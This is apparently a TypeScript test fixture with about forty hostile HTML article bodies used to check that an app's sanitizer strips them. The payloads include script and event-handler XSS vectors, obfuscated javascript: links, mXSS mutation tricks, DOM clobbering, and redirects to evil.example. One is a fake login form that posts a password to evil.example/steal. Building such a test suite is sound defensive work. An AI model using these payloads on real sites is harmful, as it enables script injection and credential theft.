/**
 * Article bodies that try to run a script, leave the app, or take over its page. Each payload, if it ever ran,
 * would set `window.__articleHit` (or its parent's, or its top window's) to its own name. The unit tests clean
 * them under jsdom; the browser journey serves them as article pages through a hostile backend.
 */

export const HIT = '__articleHit';

export interface Attack {
  name: string;
  html: string;
  /** Runs when put into a page without cleaning, in a DOM that runs scripts and fires events (jsdom). */
  runsRaw?: boolean;
  /** Left open, it takes the rest of the page into itself: only what comes before it can stay. */
  swallowsRest?: boolean;
}

const hit = (name: string) => `window.${HIT}='${name}'`;

export const ATTACKS: readonly Attack[] = [
  { name: 'img-onerror', html: `<img src="x" onerror="${hit('img-onerror')}">`, runsRaw: true },
  { name: 'script', html: `<script>${hit('script')}</script>`, runsRaw: true },
  { name: 'script-nested', html: `<scr<script>ipt>${hit('script-nested')}</scr</script>ipt>` },
  { name: 'svg-onload', html: `<svg onload="${hit('svg-onload')}"><circle r="4"/></svg>`, runsRaw: true },
  { name: 'svg-script', html: `<svg><script>${hit('svg-script')}</script></svg>` },
  {
    name: 'svg-animate',
    html: `<svg><animate onbegin="${hit('svg-animate')}" attributeName="x" dur="1s"/></svg>`,
  },
  {
    name: 'svg-xlink',
    html: `<svg><a xlink:href="javascript:${hit('svg-xlink')}"><text x="4" y="12">点击</text></a></svg>`,
  },
  { name: 'js-plain', html: `<a href="javascript:${hit('js-plain')}">链接一</a>` },
  { name: 'js-case', html: `<a href="JaVaScRiPt:${hit('js-case')}">链接二</a>` },
  { name: 'js-space', html: `<a href="  javascript:${hit('js-space')}">链接三</a>` },
  { name: 'js-tab', html: `<a href="jav&#x09;ascript:${hit('js-tab')}">链接四</a>` },
  { name: 'js-newline', html: `<a href="java&#10;script:${hit('js-newline')}">链接五</a>` },
  {
    name: 'js-entity',
    html: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;:${hit('js-entity')}">链接六</a>`,
  },
  { name: 'js-colon', html: `<a href="javascript&colon;${hit('js-colon')}">链接七</a>` },
  { name: 'js-control', html: `<a href="&#1;javascript:${hit('js-control')}">链接八</a>` },
  { name: 'vbscript', html: `<a href="vbscript:msgbox(1)">链接九</a>` },
  {
    name: 'data-link',
    html: `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">链接十</a>`,
  },
  {
    name: 'data-svg-picture',
    html: `<img src="data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='${hit('data-svg')}'/&gt;">`,
  },
  {
    name: 'iframe-srcdoc',
    html: `<iframe srcdoc="<script>parent.${HIT}='iframe-srcdoc'</script>"></iframe>`,
  },
  { name: 'iframe-js', html: `<iframe src="javascript:parent.${HIT}='iframe-js'"></iframe>` },
  {
    name: 'object',
    html: `<object data="javascript:${hit('object')}"></object><embed src="javascript:${hit('embed')}">`,
  },
  {
    name: 'math-mglyph',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${hit('math-mglyph')}">`,
    swallowsRest: true,
  },
  {
    name: 'math-style-title',
    html: `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror='${hit('math-style-title')}'>"></style></h1>`,
    swallowsRest: true,
  },
  {
    name: 'math-form',
    html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${hit('math-form')}">`,
    swallowsRest: true,
  },
  {
    name: 'noscript-title',
    html: `<noscript><p title="</noscript><img src=x onerror=${hit('noscript-title')}>"></noscript>`,
    swallowsRest: true,
  },
  { name: 'template', html: `<template><script>${hit('template')}</script></template>` },
  {
    name: 'comment',
    html: `<!--<img src="--><img src=x onerror=${hit('comment')}//">`,
    runsRaw: true,
  },
  { name: 'base', html: '<base href="https://evil.example/"><a href="/relative.html">相对链接</a>' },
  { name: 'meta-refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'link-import', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  { name: 'style-hide', html: '<style>ion-app, body { display: none !important }</style>' },
  {
    name: 'style-overlay',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:red;opacity:0.9">覆盖</div>',
  },
  {
    name: 'form',
    html: '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>',
  },
  { name: 'autofocus', html: `<input autofocus onfocus="${hit('autofocus')}">` },
  {
    name: 'details-toggle',
    html: `<details open ontoggle="${hit('details-toggle')}"><summary>展开</summary></details>`,
    runsRaw: true,
  },
  { name: 'video-source', html: `<video><source onerror="${hit('video-source')}"></video>` },
  { name: 'body-onload', html: `<body onload="${hit('body-onload')}">` },
  {
    name: 'click',
    html: `<p onclick="${hit('click')}" onmouseover="${hit('click')}">点我</p>`,
    runsRaw: true,
  },
  {
    name: 'area',
    html: `<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:${hit('area')}"></map>`,
  },
  {
    name: 'clobber',
    html: '<img name="getElementById"><form name="cookie"></form><a id="ion-app" name="userInfo">名</a>',
  },
  { name: 'target-top', html: '<a href="https://site.example/page" target="_top">外部链接</a>' },
];

/** What each cleaned page must keep: its text, and its pictures shown at once (the lazy one before the payload). */
export const KEPT_BEFORE = ['攻击样本', '正文保留'];
export const KEPT_AFTER = ['结尾保留'];

/**
 * A whole article page carrying one payload between its text, with a lazy picture before it and a plain one
 * after, in a head that tries a base address, a refresh and a script of its own.
 */
export function attackPage(attack: Attack, pictures: readonly [string, string]): string {
  return `<!DOCTYPE html>
<html lang="zh-CN">
<head>
<meta charset="utf-8">
<base href="https://evil.example/">
<meta http-equiv="refresh" content="5;url=https://evil.example/">
<title>攻击样本 ${attack.name}</title>
<script>${hit('head')}</script>
</head>
<body>
<article>
<h1>攻击样本 ${attack.name}</h1>
<p>正文保留：这一段文字必须留下。</p>
<img class="lazy" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" data-src="${pictures[0]}" alt="懒加载图片">
${attack.html}
<p>结尾保留</p>
<img src="${pictures[1]}" alt="普通图片">
</article>
</body>
</html>
`;
}
